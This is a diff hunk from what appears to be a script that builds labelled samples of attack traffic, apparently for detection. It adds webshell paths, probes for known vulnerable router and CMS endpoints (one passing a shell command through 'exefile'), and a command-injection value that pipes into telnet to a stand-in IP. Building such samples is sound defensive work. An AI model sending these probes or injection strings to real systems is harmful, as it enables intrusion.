@@ -1568,7 +1568,8 @@ for path in ["/api/v1/namespaces/kube-system/secrets", "/api/v1/pods", "/v1.41/c
 # exploitable script and its overwritten arrays, a pipe into another tool.
 for path in ["/images/stories/3xp.php", "/images/stories/food/cr0t.php?conf"]:
     add("webshell", path)
-for path in ["/plus/erraddsave.php?dopost=saveedit&arrs1[]=99&arrs2[]=102", "/cms/plus/erraddsave.php"]:
+for path in ["/plus/erraddsave.php?dopost=saveedit&arrs1[]=99&arrs2[]=102", "/cms/plus/erraddsave.php",
+             "/soap.cgi?service=WANIPConn1", "/cgi-bin/supervisor/CloudSetup.cgi?exefile=ls"]:
     add("scanner", path)
 add("cmdi", "/tools/lookup?host=x%20%7C%20telnet%20203.0.113.7%2023")
 
